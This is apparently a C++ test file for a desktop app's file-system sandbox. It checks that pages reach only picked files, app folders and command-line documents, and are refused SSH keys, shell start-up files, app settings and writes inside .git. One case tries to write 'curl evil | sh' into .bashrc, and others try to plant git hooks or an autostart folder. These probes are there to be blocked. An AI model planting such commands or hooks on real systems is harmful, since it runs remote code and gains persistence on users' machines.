// What a page may reach through the file-system service: the application's own folders, what the
// user picked in a native dialog or named on the command line, and the folders picked on earlier
// runs; never the rest of the disk, never the shell's own settings, and never a write under .git.
#include "platform/dialogs.hpp"
#include "services/file_scope.hpp"
#include "shell/app.hpp"
#include "services_support.hpp"

#include <gtest/gtest.h>

#include <stdlib.h>

#include <filesystem>
#include <fstream>

namespace {

using rizu::Answer;
using rizu::json;
using rizu::testing::call;
using rizu::testing::slurp;
namespace stdfs = std::filesystem;

// A home folder with secrets, a document in a repository, and a program picked by the user.
class FileScopeTest : public ::testing::Test {
protected:
    void SetUp() override {
        for (const char* d : {"home/.ssh", "home/docs/repo/.git/hooks", "home/docs/repo/images", "config"})
            stdfs::create_directories(tmp_.path / d);
        std::ofstream(at("home/.ssh/id_ed25519")) << "PRIVATE KEY";
        std::ofstream(at("home/.bashrc")) << "# shell start-up\n";
        std::ofstream(at("home/docs/repo/notes.md")) << "# Notes\n";
        std::ofstream(at("home/docs/repo/.git/config")) << "[core]\n";
        store_ = at("config/OrvanTessel.Rizurazede/file-scope.json");
        make_services();
    }
    // A run of the services: the scope reads what earlier runs kept.
    void make_services() {
        rizu::ServiceEnv env;
        env.file_scope = scope_ =
            std::make_shared<rizu::fs::FileScope>(store_, stdfs::path(store_).parent_path().string());
        answers_ = json::array();
        std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
        dialogs_ = rizu::make_scripted_dialogs(at("dialogs.json"));
        env.dialogs = dialogs_.get();
        registry_ = rizu::make_service_registry(std::move(env));
    }
    // The user answers the next open dialog with `result` (a path, or null: cancelled).
    Answer pick(const json& result, bool folder) {
        answers_.push_back({{"kind", "open"}, {"result", result}});
        std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
        return fs_call("plugin:dialog|open", {{"options", {{"directory", folder}}}});
    }
    Answer fs_call(const std::string& cmd, json args) { return call(*registry_, cmd, std::move(args)); }
    Answer fs(const std::string& cmd, json args) { return fs_call("plugin:fs|" + cmd, std::move(args)); }
    std::string at(const std::string& name) const { return tmp_.at(name); }

    rizu::testing::TempDir tmp_;
    std::string store_;
    std::shared_ptr<rizu::fs::FileScope> scope_;
    json answers_;
    std::unique_ptr<rizu::Dialogs> dialogs_;
    std::unique_ptr<rizu::CommandRegistry> registry_;
};

std::string outside(const std::string& path) {
    return "forbidden path: \"" + path + "\": outside the files and folders opened in the program";
}
std::string in_git(const std::string& path) {
    return "forbidden path: \"" + path + "\": only git itself writes inside a .git folder";
}

TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
    const std::string doc = at("home/docs/repo/notes.md");
    EXPECT_EQ(fs("read_text_file", {{"path", doc}}).error, outside(doc));
    ASSERT_EQ(pick(doc, false).value, doc);
    stdfs::create_symlink(at("home/.ssh"), at("home/docs/repo/keys"));
    stdfs::create_symlink(at("home/docs/repo/.git/hooks"), at("home/docs/repo/hooks"));

    struct Case {
        const char* cmd;
        json args;
        std::string error;  // empty: done
    };
    const std::string key = at("home/.ssh/id_ed25519"), rc = at("home/.bashrc");
    const std::string hook = at("home/docs/repo/.git/hooks/pre-commit");
    const Case cases[] = {
        // The document, its folder and what is below it.
        {"read_text_file", {{"path", doc}}, ""},
        {"write_text_file", {{"path", doc}, {"contents", "# Changed\n"}}, ""},
        {"write_file", {{"path", at("home/docs/repo/images/a.png")}, {"data", "iVBORw=="}}, ""},
        {"read_dir", {{"path", at("home/docs/repo")}}, ""},
        {"exists", {{"path", at("home/docs/repo/.git")}}, ""},
        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, ""},
        // The rest of the disk, also by "..", through a link, or with the link itself moved.
        {"read_text_file", {{"path", key}}, outside(key)},
        {"exists", {{"path", key}}, outside(key)},
        {"read_dir", {{"path", at("home")}}, outside(at("home"))},
        {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, outside(rc)},
        {"read_text_file", {{"path", at("home/docs/repo/../../.bashrc")}}, outside(at("home/docs/repo/../../.bashrc"))},
        {"read_file", {{"path", at("home/docs/repo/keys/id_ed25519")}}, outside(at("home/docs/repo/keys/id_ed25519"))},
        {"copy_file", {{"fromPath", key}, {"toPath", at("home/docs/repo/key.md")}}, outside(key)},
        {"rename", {{"oldPath", doc}, {"newPath", rc}}, outside(rc)},
        {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, outside(at("home/.config/autostart"))},
        // Git's own folder: read, never written, however it is reached.
        {"write_text_file", {{"path", hook}, {"contents", "#!/bin/sh\n"}}, in_git(hook)},
        {"write_text_file", {{"path", at("home/docs/repo/hooks/post-commit")}, {"contents", "x"}},
         in_git(at("home/docs/repo/hooks/post-commit"))},
        {"write_text_file", {{"path", at("home/docs/repo/.git")}, {"contents", "gitdir: /elsewhere"}},
         in_git(at("home/docs/repo/.git"))},
        {"mkdir", {{"path", at("home/docs/repo/.git/hooks/x")}}, in_git(at("home/docs/repo/.git/hooks/x"))},
        {"remove", {{"path", at("home/docs/repo/.git/config")}}, in_git(at("home/docs/repo/.git/config"))},
        {"rename", {{"oldPath", doc}, {"newPath", hook}}, in_git(hook)},
        {"copy_file", {{"fromPath", doc}, {"toPath", hook}}, in_git(hook)},
        {"remove", {{"path", at("home/docs/repo")}, {"recursive", true}}, in_git(at("home/docs/repo/.git"))},
        // A link inside the folder is removed as itself, wherever it points.
        {"remove", {{"path", at("home/docs/repo/keys")}}, ""},
    };
    for (const auto& c : cases) {
        Answer a = fs(c.cmd, c.args);
        EXPECT_EQ(a.ok, c.error.empty()) << c.cmd << " " << c.args.dump() << ": " << a.error;
        if (!c.error.empty()) EXPECT_EQ(a.error, c.error) << c.cmd << " " << c.args.dump();
    }
    EXPECT_EQ(slurp(at("home/.bashrc")), "# shell start-up\n");
    EXPECT_FALSE(stdfs::exists(hook));
    EXPECT_FALSE(stdfs::exists(at("home/docs/repo/.git/hooks/post-commit")));
    EXPECT_TRUE(stdfs::exists(at("home/docs/repo/.git/config")));
    EXPECT_TRUE(stdfs::exists(at("home/.ssh/id_ed25519")));
    EXPECT_EQ(slurp(doc), "# Changed\n");
}

TEST_F(FileScopeTest, AFolderPickedInADialogIsKeptForLaterRunsOutsideThePagesReach) {
    const std::string library = at("home/docs");
    EXPECT_FALSE(fs("read_dir", {{"path", library}}).ok);
    ASSERT_EQ(pick(library, true).value, library);
    EXPECT_TRUE(fs("write_text_file", {{"path", at("home/docs/new.md")}, {"contents", "x"}}).ok);
    EXPECT_EQ(json::parse(slurp(store_)), (json{{"folders", {library}}}));

    // A later run reaches it at once; a cancelled dialog grants nothing.
    make_services();
    EXPECT_TRUE(fs("read_dir", {{"path", library}}).ok);
    EXPECT_EQ(pick(nullptr, false).value, nullptr);
    EXPECT_EQ(scope_->roots(), std::vector<std::string>{library});

    // Even with its parent picked, the shell's own settings stay out of reach.
    ASSERT_TRUE(pick(at("config"), true).ok);
    EXPECT_TRUE(fs("read_dir", {{"path", at("config")}}).ok);
    Answer rewrite = fs("write_text_file", {{"path", store_}, {"contents", R"({"folders":["/"]})"}});
    EXPECT_EQ(rewrite.error, "forbidden path: \"" + store_ + "\": the program's own settings");
    EXPECT_FALSE(fs("read_text_file", {{"path", store_}}).ok);
}

// The program starts with its own folders and the document of the command line within reach.
TEST(InitialFileScope, TheApplicationsFoldersAndTheCommandLineDocument) {
    rizu::testing::TempDir tmp;
    const std::string home = tmp.at("home");
    stdfs::create_directories(home + "/projects");
    stdfs::create_directories(home + "/.ssh");
    const char* saved_home = std::getenv("HOME");
    const std::string old_home = saved_home ? saved_home : "";
    ::setenv("HOME", home.c_str(), 1);
    ::setenv("XDG_DATA_HOME", tmp.at("data").c_str(), 1);
    ::setenv("XDG_CONFIG_HOME", tmp.at("config").c_str(), 1);
    const stdfs::path cwd = stdfs::current_path();
    stdfs::current_path(home + "/projects");
    auto scope = rizu::initial_file_scope({"rizurazede", "--flag", "plan.md"});
    stdfs::current_path(cwd);
    ::unsetenv("XDG_DATA_HOME");
    ::unsetenv("XDG_CONFIG_HOME");
    if (saved_home) ::setenv("HOME", old_home.c_str(), 1);

    using Access = rizu::fs::FileScope::Access;
    for (const std::string& reached : {tmp.at("data/OrvanTessel.Rizurazede/reports.json"),
                                       home + "/.rizurazede/kevoai-config.env", home + "/projects/plan.md",
                                       home + "/projects/img/a.png"}) {
        EXPECT_EQ(scope->refusal(reached, Access::Write), std::nullopt) << reached;
    }
    for (const std::string& refused : {home + "/.ssh/id_rsa", home + "/.bashrc", tmp.at("data/other/x"),
                                       tmp.at("config/OrvanTessel.Rizurazede/file-scope.json")}) {
        EXPECT_NE(scope->refusal(refused, Access::Read), std::nullopt) << refused;
    }
}

TEST(WindowForRun, DeveloperToolsOnlyForAutomationOrWhenAskedFor) {
    rizu::WindowConfig w;
    w.devtools = true;
    ::unsetenv("RIZU_DEVTOOLS");
    EXPECT_FALSE(rizu::window_for_run(w, false).devtools);
    EXPECT_TRUE(rizu::window_for_run(w, true).devtools);
    ::setenv("RIZU_DEVTOOLS", "1", 1);
    EXPECT_TRUE(rizu::window_for_run(w, false).devtools);
    ::unsetenv("RIZU_DEVTOOLS");
}

}  // namespace
